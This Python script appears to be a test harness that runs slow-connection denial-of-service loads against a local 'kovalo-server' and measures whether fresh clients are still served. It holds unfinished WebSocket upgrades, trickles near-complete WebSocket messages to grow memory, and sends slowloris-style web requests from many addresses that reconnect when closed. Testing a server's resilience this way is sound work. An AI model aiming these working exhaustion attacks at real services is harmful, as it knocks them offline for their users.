#!/usr/bin/env python3
"""Hostile loads against a running kovalo-server, with what a fresh device gets meanwhile.

  attack_server.py upgrades --port WS [--count 2500] [--logins 30]
      COUNT unfinished WebSocket upgrades from 127.0.0.1, then LOGINS fresh devices (1, then 2)
      from 127.0.0.2.. ; prints how many logins were served within 5 s each.
  attack_server.py slow-messages --port WS --pid PID [--count 300] [--seconds 30]
      COUNT upgraded connections that each begin the largest message the server reads and send
      one more byte every 20 s; prints the server's resident memory before, after the burst and
      at the end, and how many connections the server still holds open.
  attack_server.py slow-web --http-port HTTP [--count 1100] [--addresses 40] [--probes 40]
      COUNT slow web requests spread over ADDRESSES source addresses (127.0.0.10 on), a byte a
      second each (a connection the server closes comes back at once), and meanwhile PROBES
      page requests from a fresh address (127.0.0.250) one after the other, 0.1 s apart; prints
      how many probes were answered with 200 within 5 s.

Only the standard library: frames are built by hand (typed entries, gzip), so the tool runs
with any python3. Raise the descriptor limit (ulimit -n) for large counts.
"""
import argparse
import gzip
import os
import resource
import selectors
import socket
import struct
import sys
import time

UPGRADE = (b"GET / HTTP/1.1\r\nHost: 127.0.0.1\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
           b"Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n\r\n")


def entry(key, tag, value):
    return struct.pack(">iB", key, tag) + value


def text(key, s):
    b = s.encode()
    return entry(key, 1, struct.pack(">H", len(b)) + b + b"\0")


def binary(key, b):
    return entry(key, 8, struct.pack(">H", len(b)) + b)


def command(cmd, user=-1, session="-1", body=b"", sequence=0):
    header = entry(-999, 3, struct.pack(">h", cmd)) + entry(-993, 4, struct.pack(">i", sequence))
    if user > 0:
        header += entry(-998, 4, struct.pack(">i", user))
    header += text(-994, session)
    return gzip.compress(body + binary(-1000, header))


def client_frame(payload, opcode=2):
    n = len(payload)
    if n < 126:
        head = bytes([0x80 | opcode, 0x80 | n])
    elif n < 65536:
        head = bytes([0x80 | opcode, 0x80 | 126]) + struct.pack(">H", n)
    else:
        head = bytes([0x80 | opcode, 0x80 | 127]) + struct.pack(">Q", n)
    return head + b"\0\0\0\0" + payload  # a zero mask leaves the payload as it is


def connect(source, port, timeout=5.0):
    s = socket.socket()
    s.settimeout(timeout)
    s.bind((source, 0))
    s.connect(("127.0.0.1", port))
    return s


def read_http_head(s):
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = s.recv(4096)
        if not chunk:
            raise ConnectionError("closed")
        data += chunk
    return data


def read_frame(s):
    def exact(n):
        b = b""
        while len(b) < n:
            chunk = s.recv(n - len(b))
            if not chunk:
                raise ConnectionError("closed")
            b += chunk
        return b
    h = exact(2)
    n = h[1] & 0x7F
    if n == 126:
        n = struct.unpack(">H", exact(2))[0]
    elif n == 127:
        n = struct.unpack(">Q", exact(8))[0]
    return h[0] & 0x0F, exact(n)


def login(source, port):
    """A fresh device's login: 1, then 2. True when both answers came within the time."""
    try:
        s = connect(source, port)
        s.sendall(UPGRADE)
        if not read_http_head(s).startswith(b"HTTP/1.1 101"):
            return False
        s.sendall(client_frame(command(1, body=text(2, "1.0.0"))))
        read_frame(s)
        s.sendall(client_frame(command(2, sequence=1)))
        read_frame(s)
        s.close()
        return True
    except (OSError, ConnectionError):
        return False


def raise_fd_limit():
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))


def rss_kib(pid):
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith("VmRSS:"):
                return int(line.split()[1])
    return 0


def still_open(socks):
    n = 0
    for s in socks:
        try:
            s.setblocking(False)
            data = s.recv(1 << 16)
            n += 1 if data else 0
        except BlockingIOError:
            n += 1
        except OSError:
            pass
    return n


def upgrades(a):
    raise_fd_limit()
    held = []
    for _ in range(a.count):
        try:
            s = connect("127.0.0.1", a.port)
            s.sendall(b"GET / HTTP/1.1\r\nHost: 127.0.0.1\r\n")  # and never the rest
            held.append(s)
        except OSError:
            pass
    time.sleep(0.5)
    print(f"unfinished upgrades sent: {len(held)}, held open by the server: {still_open(held)}")
    served = sum(login(f"127.0.0.{2 + i % 200}", a.port) for i in range(a.logins))
    print(f"fresh logins served: {served} of {a.logins}")
    for s in held:
        s.close()


def slow_messages(a):
    raise_fd_limit()
    before = rss_kib(a.pid)
    held = []
    size = a.size
    for i in range(a.count):
        try:
            s = connect(f"127.0.0.{10 + i % 100}", a.port)
            s.sendall(UPGRADE)
            read_http_head(s)
            frame = client_frame(b"x" * size)
            s.sendall(frame[:-1])  # all of the message but its last byte
            held.append(s)
        except (OSError, ConnectionError):
            pass
    time.sleep(1)
    burst = rss_kib(a.pid)
    print(f"connections begun: {len(held)}; server RSS {before} KiB before, {burst} KiB after the burst "
          f"(+{(burst - before) / 1024:.1f} MiB), open: {still_open(held)}")
    end = time.time() + a.seconds
    while time.time() < end:
        time.sleep(min(20, max(0, end - time.time())))
        for s in held:
            try:
                s.setblocking(True)
                s.send(b"x")  # a byte now and then, never the end of the message
            except OSError:
                pass
    final = rss_kib(a.pid)
    print(f"after {a.seconds} s: server RSS {final} KiB (+{(final - before) / 1024:.1f} MiB), "
          f"open: {still_open(held)}")


def slow_web(a):
    raise_fd_limit()
    request = b"GET /leaderboard HTTP/1.1\r\nHost: 127.0.0.1\r\nX-Slow: " + b"y" * 4000 + b"\r\n\r\n"
    held = []
    sel = selectors.DefaultSelector()
    for i in range(a.count):
        try:
            s = connect(f"127.0.0.{10 + i % a.addresses}", a.http_port)
            s.setblocking(False)
            s.send(request[:1])
            held.append([s, 1])
        except OSError:
            pass
    print(f"slow web connections opened: {len(held)} from {a.addresses} addresses")
    answered = 0
    reconnects = 0
    last_trickle = time.time()
    for p in range(a.probes):
        if time.time() - last_trickle >= 1:
            last_trickle = time.time()
            for i, h in enumerate(held):
                try:
                    h[0].send(request[h[1]:h[1] + 1])
                    h[1] += 1
                except OSError:
                    # Closed by the server: the attacker comes back at once.
                    try:
                        h[0].close()
                        s = connect(f"127.0.0.{10 + i % a.addresses}", a.http_port)
                        s.setblocking(False)
                        s.send(request[:1])
                        held[i] = [s, 1]
                        reconnects += 1
                    except OSError:
                        pass
        try:
            s = connect("127.0.0.250", a.http_port)
            s.sendall(b"GET /leaderboard HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
            head = read_http_head(s)
            answered += 1 if head.startswith(b"HTTP/1.1 200") else 0
            s.close()
        except (OSError, ConnectionError):
            pass
        time.sleep(0.1)
    print(f"probes answered: {answered} of {a.probes}; slow connections the server still holds: "
          f"{still_open([h[0] for h in held])}; the attacker reconnected {reconnects} times")


def main():
    p = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    sub = p.add_subparsers(dest="mode", required=True)
    u = sub.add_parser("upgrades")
    u.add_argument("--port", type=int, required=True)
    u.add_argument("--count", type=int, default=2500)
    u.add_argument("--logins", type=int, default=30)
    m = sub.add_parser("slow-messages")
    m.add_argument("--port", type=int, required=True)
    m.add_argument("--pid", type=int, required=True)
    m.add_argument("--count", type=int, default=300)
    m.add_argument("--size", type=int, default=4000, help="payload bytes of the begun message")
    m.add_argument("--seconds", type=int, default=30)
    w = sub.add_parser("slow-web")
    w.add_argument("--http-port", type=int, required=True)
    w.add_argument("--count", type=int, default=1100)
    w.add_argument("--addresses", type=int, default=40)
    w.add_argument("--probes", type=int, default=40)
    a = p.parse_args()
    {"upgrades": upgrades, "slow-messages": slow_messages, "slow-web": slow_web}[a.mode](a)


if __name__ == "__main__":
    sys.exit(main())
